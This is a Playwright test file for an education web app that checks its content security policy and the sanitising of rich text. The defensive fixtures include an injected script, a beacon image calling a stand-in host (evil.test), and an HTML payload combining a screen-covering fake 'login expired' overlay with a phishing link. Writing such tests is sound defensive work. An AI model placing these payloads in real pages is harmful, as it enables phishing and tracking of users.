// The page's own defences: it runs no script it did not ship, it breaks no rule of its content
// security policy on the main screens (library, players, pictures, answering with a photo, the
// relay), and a rich text written by someone else cannot cover the screen or call other servers.
import { test, before, after } from 'node:test';
import assert from 'node:assert/strict';
import type { BrowserContext, Page } from 'playwright-core';
import { expect } from './expect';
import { startWorld, signIn, screen, chooseChapter, swipe, type World } from './support';

// A 64 × 48 blue PNG.
const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAEAAAAAwCAIAAAAuKetIAAAAOElEQVR4nO3OMQ0AAAgDsOFf9DDBx9EqaNLUAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAN4MzGgB1YqUnbYAAAAASUVORK5CYII=',
  'base64',
);

/**
 * One world serves all the tests here, so database changes last. The test that rewrites a stem
 * comes after the tour, and each test takes phones of its own with their own records.
 */
let w: World;
before(async () => (w = await startWorld()));
after(async () => w?.close());

/**
 * Both arrays are live: the listeners of watchedPhone keep adding to them while the test runs.
 * Read them after the step in question.
 */
interface Watched {
  page: Page;
  ctx: BrowserContext;
  /** every policy violation the page and its frames reported, and every console complaint about one */
  violations: string[];
  /** every address the page asked for */
  requests: string[];
}

/**
 * The listeners are in place before a caller navigates, so what happens during the first load is
 * recorded as well.
 */
async function watchedPhone(): Promise<Watched> {
  const { ctx, page } = await w.newPhone();
  const violations: string[] = [];
  const requests: string[] = [];
  // One blocked load can be noted twice, by the page's event and by the console message. The
  // length is therefore not a count of separate violations.
  const note = (text: string) => void violations.push(text);
  await ctx.exposeBinding('reportViolation', (_src, text: string) => note(text));
  // The init script listens in each new document before its own scripts run, and the binding
  // carries the text over to this process. The directive is put first, as in "img-src blocked …",
  // because the tests search with startsWith.
  await ctx.addInitScript(() =>
    document.addEventListener('securitypolicyviolation', (e) =>
      (window as any).reportViolation(`${e.effectiveDirective} blocked ${e.blockedURI || 'inline'} at ${e.sourceFile}:${e.lineNumber}`),
    ),
  );
  page.on('console', (m) => /Content Security Policy|Refused to/i.test(m.text()) && note(m.text()));
  page.on('request', (r) => void requests.push(r.url()));
  return { ctx, page, violations, requests };
}

/** Waits for a condition on what the page reported. */
async function until(check: () => boolean, ms = 5000): Promise<void> {
  // At the deadline this returns without an error. The asserts that follow decide, and they can
  // print what was collected.
  const end = Date.now() + ms;
  while (!check() && Date.now() < end) await new Promise((r) => setTimeout(r, 50));
}

const viewer = (page: Page, kind: string) => page.locator(`.resource-viewer[data-viewer="${kind}"]`);
/**
 * A picture that is already complete fires no further load event, so that case is answered at
 * once. A broken one can be complete too, with a natural width of 0, which is why callers ask for
 * more than 0.
 */
const loaded = (img: ReturnType<Page['locator']>) =>
  img.evaluate((i: HTMLImageElement) => new Promise<number>((ok) => (i.complete ? ok(i.naturalWidth) : i.addEventListener('load', () => ok(i.naturalWidth)))));

/**
 * Expects a signed-in page on its home screen. The chapter is chosen in here, so a caller can go
 * straight to the tabs and rows of the returned library.
 */
async function openLibrary(page: Page) {
  await screen(page, 'tab.main').getByRole('button', { name: '资源库' }).click();
  const lib = screen(page, 'tab.resource');
  await chooseChapter(page, 'tab.resource');
  return lib;
}

test('the page comes with its policy, and a script slipped into it does not run', async () => {
  const res = await fetch(w.url + '/');
  assert.equal(res.headers.get('x-frame-options'), 'DENY');
  const policy = res.headers.get('content-security-policy') ?? '';
  // The pattern accepts script-src with 'self' and nothing after it: script-src 'self'
  // 'unsafe-inline' would not match, as a semicolon or the end must follow.
  assert.match(policy, /(?:^|; )script-src 'self'(?:;|$)/);
  assert.match(policy, /frame-ancestors 'none'/);

  const { page, violations } = await watchedPhone();
  await page.goto(w.url + '/');
  await expect(screen(page, 'single.login').getByPlaceholder('邮箱/手机号/用户名')).toBeVisible();
  // page.evaluate itself is not held back by the policy, but the elements it appends are. The
  // inline script tests script-src-elem and the picture from another host tests img-src.
  await page.evaluate(() => {
    const s = document.createElement('script');
    s.textContent = 'window.__injected = true';
    document.body.append(s);
    const i = document.createElement('img');
    i.src = 'http://evil.test/beacon.gif';
    document.body.append(i);
  });
  await until(() => violations.length >= 2);
  // An inline script that is allowed runs at the moment it is appended, so an undefined mark here
  // means that it did not run.
  assert.equal(await page.evaluate(() => (window as any).__injected), undefined);
  assert.ok(
    violations.some((v) => v.startsWith('script-src-elem')),
    violations.join('\n'),
  );
  assert.ok(
    violations.some((v) => v.startsWith('img-src') && v.includes('evil.test')),
    violations.join('\n'),
  );
});

test('a tour of the main screens breaks no rule of the policy', async () => {
  // A teacher: home tabs, the relay, the library's video, paper, exercise and document.
  const t = await watchedPhone();
  // Set up before the sign-in so that the socket's opening is not missed. Sockets on the page's
  // own port are passed over; the one on another port has to deliver a frame, since merely opening
  // would not show that data comes through.
  const relay = new Promise<void>((ok) =>
    t.page.on('websocket', (ws) => {
      if (new URL(ws.url()).port !== new URL(w.url).port) ws.once('framereceived', () => ok());
    }),
  );
  await signIn(t.page, w.url, 'teacher1');
  const home = screen(t.page, 'tab.main');
  await expect(home.getByRole('button', { name: '布置作业' })).toBeVisible();
  await relay;
  await home.getByRole('tab', { name: '消息' }).click();
  await expect(home.getByText('系统提醒')).toBeVisible();
  await home.getByRole('tab', { name: '我' }).click();
  await home.getByText('我的班级', { exact: true }).click();
  await expect(screen(t.page, 'tab.class').locator('.class-item')).toHaveCount(2);
  await t.page.goBack();
  await home.getByRole('tab', { name: '课堂' }).click();
  await home.getByRole('button', { name: '布置作业' }).click();
  await expect(screen(t.page, 'tab.homeworkAssign').locator('.chapter-bar-title')).toBeVisible();
  await t.page.goBack();

  const lib = await openLibrary(t.page);
  // A locator is resolved anew at each use. As it asks for the visible panel, the same rows stand
  // for videos, papers and lesson plans after each change of tab.
  const rows = lib.locator('.van-tab__panel:visible .resource-row');
  await rows.first().click();
  const video = viewer(t.page, 'media').locator('video');
  // readyState 1 means that the metadata is there. This shows that the policy lets the video
  // source load, without depending on playback.
  await video.evaluate((v: HTMLVideoElement) => new Promise((ok) => (v.readyState >= 1 ? ok(null) : v.addEventListener('loadedmetadata', () => ok(null)))));
  await viewer(t.page, 'media').getByRole('button', { name: '返回' }).click();

  await lib.getByRole('tab', { name: '试卷' }).click();
  await rows.filter({ hasText: '单元测试（A卷）' }).click();
  await viewer(t.page, 'exam').locator('.exam-viewer-row').first().click();
  const ex = viewer(t.page, 'exercise');
  await expect(ex.locator('.ex-slide[data-role="current"]')).toBeVisible();
  const numberLine = ex.locator('.ex-slide[data-role="current"] img[alt="数轴"]');
  const stem = ex.locator('.ex-slide[data-role="current"] .ex-stem');
  await expect(stem).toBeVisible();
  // The position of the exercise with the number line is not fixed here, so up to eight swipes
  // look for it. If none brings it up, the visibility check after the loop fails.
  for (let n = 0; n < 8 && (await numberLine.count()) === 0; n++) {
    await swipe(t.page, ex.locator('.ex-pager'), 'left');
    // Each exercise arrives after the request layer's delay; look only once it is there.
    await expect(stem).toBeVisible();
  }
  await expect(numberLine).toBeVisible();
  assert.ok((await loaded(numberLine.first())) > 0, 'the stem picture loads');
  await ex.getByRole('button', { name: '返回' }).click();
  await viewer(t.page, 'exam').getByRole('button', { name: '返回' }).click();

  await lib.getByRole('tab', { name: '教案' }).click();
  await rows.first().click();
  const button = viewer(t.page, 'media').locator('.media-viewer-file-button');
  await button.click();
  await expect(button).toHaveText('使用第三方应用打开');
  await viewer(t.page, 'media').getByRole('button', { name: '返回' }).click();

  // A student: today's homework, a video, the paper answered with a photo from the album,
  // saved and opened again (the picture then comes from the upload folder).
  const s = await watchedPhone();
  await signIn(s.page, w.url, 'student1');
  await screen(s.page, 'tab.main').getByRole('button', { name: '作业' }).click();
  const today = screen(s.page, 'tab.stuHomework');
  await today
    .locator('.hw-card')
    .filter({ has: s.page.locator('.hw-left', { hasText: /^1天/ }) })
    .click();
  const detail = screen(s.page, 'tab.stuHomeworkDetail');
  await detail.locator('.hw-content[data-kind="video"] .hw-content-open').click();
  await expect(viewer(s.page, 'media').locator('video')).toBeVisible();
  await viewer(s.page, 'media').getByRole('button', { name: '返回' }).click();
  await detail.locator('.hw-content[data-kind="paper"] .hw-content-open').click();
  const answer = screen(s.page, 'tab.stuHomeworkAnswer');
  const slide = answer.locator('.ex-slide[data-role="current"]');
  await answer.locator('.hw-exam-row').nth(3).click();
  await expect(answer.locator('.app-header-title')).toHaveText('第4/8题');
  await slide.getByRole('button', { name: '作答' }).first().click();
  // The wait for the file chooser has to exist before the click that opens it. The picture is then
  // handed over from memory, so no file on disk is needed.
  const chooser = s.page.waitForEvent('filechooser');
  await s.page.getByRole('button', { name: '从相册选择' }).click();
  await (await chooser).setFiles({ name: 'blank.png', mimeType: 'image/png', buffer: PNG });
  await s.page.locator('.crop-ok').click();
  const local = slide.locator('.answer-piece img');
  await expect(local).toBeVisible();
  // A broken picture can still count as visible, so its natural width is checked too.
  assert.ok((await loaded(local.first())) > 0, 'the local picture shows');
  await answer.getByRole('button', { name: '返回' }).click();
  await answer.getByRole('button', { name: '下次继续做' }).click();
  await expect(s.page.getByText('保存成功')).toBeVisible();
  await detail.locator('.hw-content[data-kind="paper"] .hw-content-open').click();
  await answer.locator('.hw-exam-row').nth(3).click();
  const stored = slide.locator('.answer-piece-text img');
  await expect(stored).toBeVisible();
  // The path tells the stored picture from the local one seen before the save, which would load
  // just as well.
  assert.match((await stored.first().getAttribute('src')) ?? '', /^\/uploads\//);
  assert.ok((await loaded(stored.first())) > 0, 'the uploaded picture shows');

  // Comparing the texts with an empty list, rather than a length with 0, makes a failure print
  // which violations there were.
  assert.deepEqual([...t.violations, ...s.violations], []);
});

test("someone else's rich text cannot cover the screen, lure away or call out", async () => {
  // After one ordinary sentence come a screen-sized box, a link and a picture on another host. The
  // box tries two ways to cover the page, a class name of the Vant library and an inline style, so
  // removing just one of them would not be enough.
  const hostile =
    '<p>1. 判断：-3的绝对值是3。</p>' +
    '<div class="van-overlay" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff;color:#000">' +
    '登录已过期，<a href="http://evil.test/login">点此重新登录</a></div>' +
    '<img src="http://evil.test/beacon.gif?who=teacher">';
  const first = await w.db
    .selectFrom('paper_exercises as pe')
    .innerJoin('papers as p', 'p.id', 'pe.paper_id')
    .select('pe.exercise_id')
    .where('p.title', '=', '综合练习（60题）')
    .orderBy('pe.sort')
    .executeTakeFirstOrThrow();
  // The exercise with the lowest sort is rewritten, because the test opens the first row of the
  // paper.
  await w.db.updateTable('exercises').set({ text: hostile }).where('id', '=', first.exercise_id).execute();

  const { page, violations, requests } = await watchedPhone();
  await signIn(page, w.url, 'teacher1');
  const lib = await openLibrary(page);
  await lib.getByRole('tab', { name: '试卷' }).click();
  await lib.locator('.van-tab__panel:visible .resource-row').filter({ hasText: '综合练习（60题）' }).click();
  await viewer(page, 'exam').locator('.exam-viewer-row').first().click();
  const ex = viewer(page, 'exercise');
  const current = ex.locator('.ex-slide[data-role="current"]');
  const lure = current.getByText('登录已过期');
  await expect(lure).toBeVisible();

  // It stays a line in the stem: no position of its own, no screen-sized box, the header still on top.
  const box = await lure.evaluate((el) => {
    const cs = getComputedStyle(el);
    const r = el.getBoundingClientRect();
    return { position: cs.position, zIndex: cs.zIndex, height: r.height, width: r.width };
  });
  assert.equal(box.position, 'static');
  assert.equal(box.zIndex, 'auto');
  assert.ok(box.height < 200, `height ${box.height}`);
  const back = ex.getByRole('button', { name: '返回' });
  // Playwright's visibility check does not notice something painted over an element, hence the hit
  // test at the button's centre. A hit on a child of the button counts as well.
  const onTop = await back.evaluate((el) => {
    const r = el.getBoundingClientRect();
    const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
    return !!hit && (hit === el || el.contains(hit));
  });
  assert.ok(onTop, 'the back button is not covered');

  // The outside link has lost its address, the beacon its source; nothing went to the other server.
  assert.equal(await current.getByText('点此重新登录').getAttribute('href'), null);
  // The picture element itself stays, as the count of 1 shows; a null src means that the attribute
  // is gone.
  assert.equal(await current.locator('.ex-stem img').count(), 1);
  assert.equal(await current.locator('.ex-stem img').getAttribute('src'), null);
  assert.deepEqual(
    requests.filter((u) => u.includes('evil.test')),
    [],
  );
  // A picture stopped by the policy would have left an entry here. The empty list shows that its
  // address was taken out before the browser tried to load it.
  assert.deepEqual(violations, []);
  // Playwright does not click an element that another one covers, so this also tries the button as
  // a user would.
  await back.click();
  await expect(viewer(page, 'exam').locator('.exam-viewer-row').first()).toBeVisible();
});
